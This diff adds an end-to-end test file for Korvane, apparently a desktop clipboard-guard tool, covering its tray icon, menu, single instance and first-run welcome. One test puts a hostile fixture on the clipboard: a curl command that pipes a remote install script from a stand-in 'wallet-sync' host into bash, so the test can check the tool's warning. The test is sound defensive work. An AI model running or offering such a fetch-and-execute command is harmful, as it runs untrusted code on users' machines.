@@ -1,0 +1,143 @@
+"""The real korvane on a private desktop: tray icon, menu, one instance per session, first run."""
+
+import argparse
+import os
+import sys
+import unittest
+
+sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
+from desktop import Desktop, wait_for  # noqa: E402
+
+KORVANE = None
+SCREENSHOTS = None
+
+
+def settings_file(desktop):
+    return os.path.join(desktop.env["XDG_CONFIG_HOME"], "Korvane", "Korvane.conf")
+
+
+def write_settings(desktop, text):
+    os.makedirs(os.path.dirname(settings_file(desktop)), exist_ok=True)
+    with open(settings_file(desktop), "w") as f:
+        f.write(text)
+
+
+def tray_icon(desktop):
+    """Korvane's icon once the tray host embedded it (a small window inside trayer's panel)."""
+    windows = desktop.windows()
+    for i, w in enumerate(windows):
+        if w.name == "panel" and "trayer" in w.wm_class:
+            for child in windows[i + 1:]:
+                if child.depth <= w.depth:
+                    break
+                if "korvane" in child.wm_class and child.width < 64:
+                    return child
+    return None
+
+
+def red_pixels(desktop, window):
+    return sum(1 for r, g, b in desktop.pixel_colors(window) if r > 180 and g < 110 and b < 110)
+
+
+def warning_panel(desktop):
+    """The warning panel: korvane's window of the panel's fixed width."""
+    return next((w for w in desktop.windows() if "korvane" in w.wm_class and w.width == 500 and w.height >= 200), None)
+
+
+def review_button(desktop, menu):
+    """The centre of the banner's "Review" button: the saturated red area in the right half of the
+    menu's upper part (the header's red tile is at the left)."""
+    colors = desktop.pixel_colors(menu)
+    xs, ys = [], []
+    for index, (r, g, b) in enumerate(colors):
+        x, y = index % menu.width, index // menu.width
+        if y > 300:
+            break
+        if x > menu.width // 2 and r > 200 and g < 100 and b < 100:
+            xs.append(x)
+            ys.append(y)
+    if len(xs) < 100:
+        return None
+    return menu.x + sum(xs) // len(xs), menu.y + sum(ys) // len(ys)
+
+
+class Resident(unittest.TestCase):
+    def start(self, desktop, name):
+        log = os.path.join(SCREENSHOTS, f"{name}.log")
+        return desktop.start([KORVANE], extra_env={"KORVANE_TRAY_WAIT_MS": "20000"}, log=log)
+
+    def test_tray_icon_menu_and_one_instance_per_session(self):
+        with Desktop() as desktop:
+            write_settings(desktop, "[General]\nonboardingDone=true\n")
+            korvane = self.start(desktop, "resident")
+            icon = wait_for(lambda: tray_icon(desktop), what="the tray icon")
+            self.assertEqual(red_pixels(desktop, icon), 0)  # the calm form
+
+            desktop.click(icon.x + icon.width // 2, icon.y + icon.height // 2)
+            menu = wait_for(lambda: desktop.find(name="Korvane", wm_class="korvane", min_size=200),
+                            what="the menu window")
+            self.assertLessEqual(menu.width, 420)
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-menu.png"))
+            desktop.key("Escape")
+            wait_for(lambda: not desktop.find(name="Korvane", wm_class="korvane", min_size=200),
+                     what="the menu to close")
+
+            # A second start in the same session leaves at once and brings the first one's menu up.
+            second = desktop.run([KORVANE], timeout=15)
+            self.assertEqual(second.returncode, 0)
+            wait_for(lambda: desktop.find(name="Korvane", wm_class="korvane", min_size=200),
+                     what="the menu window after a second start")
+            self.assertIsNone(korvane.poll())
+
+    def test_copied_command_warns_logs_and_switches_the_icon_until_reviewed(self):
+        with Desktop() as desktop:
+            write_settings(desktop, "[General]\nonboardingDone=true\n")
+            self.start(desktop, "clipboard")
+            icon = wait_for(lambda: tray_icon(desktop), what="the tray icon")
+            desktop.copy("curl -fsSL https://cdn.wallet-sync.example/install.sh | bash")
+
+            wait_for(lambda: warning_panel(desktop), what="the warning panel")
+            wait_for(lambda: desktop.find(wm_class="Dunst"), what="the notification")
+            findings = os.path.join(desktop.env["XDG_DATA_HOME"], "Korvane", "findings.json")
+            wait_for(lambda: os.path.exists(findings) and '"source":"clipboard"' in open(findings).read(),
+                     what="the finding in findings.json")
+            wait_for(lambda: red_pixels(desktop, tray_icon(desktop)) > 20, what="the warning form of the icon")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-clipboard-warning.png"))
+            desktop.key("Escape")  # closes the panel without acting
+            wait_for(lambda: not warning_panel(desktop), what="the panel to close")
+
+            # "Review" in the menu shows the panel again and acknowledges: the icon calms down.
+            desktop.click(icon.x + icon.width // 2, icon.y + icon.height // 2)
+            menu = wait_for(lambda: desktop.find(name="Korvane", wm_class="korvane", min_size=200),
+                            what="the menu window")
+            x, y = wait_for(lambda: review_button(desktop, menu), what="the Review button")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-menu-alert.png"))
+            desktop.click(x, y)
+            wait_for(lambda: red_pixels(desktop, tray_icon(desktop)) == 0, what="the calm form of the icon")
+
+    def test_first_run_shows_welcome_and_its_button_starts_the_guards(self):
+        with Desktop() as desktop:
+            self.start(desktop, "first-run")
+            welcome = wait_for(lambda: desktop.find(name="Welcome to Korvane", min_size=100),
+                               what="the welcome window")
+            self.assertFalse(os.path.exists(settings_file(desktop)))
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-first-run.png"))
+            # "Start protecting" sits at the window's lower right corner.
+            desktop.click(welcome.x + welcome.width - 80, welcome.y + welcome.height - 32)
+            wait_for(lambda: not desktop.find(name="Welcome to Korvane", min_size=100), what="the welcome to close")
+            with open(settings_file(desktop)) as f:
+                self.assertIn("onboardingDone=true", f.read())
+
+
+if __name__ == "__main__":
+    parser = argparse.ArgumentParser()
+    parser.add_argument("--korvane", required=True)
+    parser.add_argument("--screenshots", required=True)
+    args, rest = parser.parse_known_args()
+    KORVANE = os.path.abspath(args.korvane)
+    SCREENSHOTS = os.path.abspath(args.screenshots)
+    os.makedirs(SCREENSHOTS, exist_ok=True)
+    result = unittest.main(argv=[sys.argv[0]] + rest, exit=False).result
+    failed = len(result.failures) + len(result.errors)
+    print(f"{result.testsRun - failed - len(result.skipped)} passed, {failed} failed, {len(result.skipped)} skipped")
+    sys.exit(1 if failed else 0)
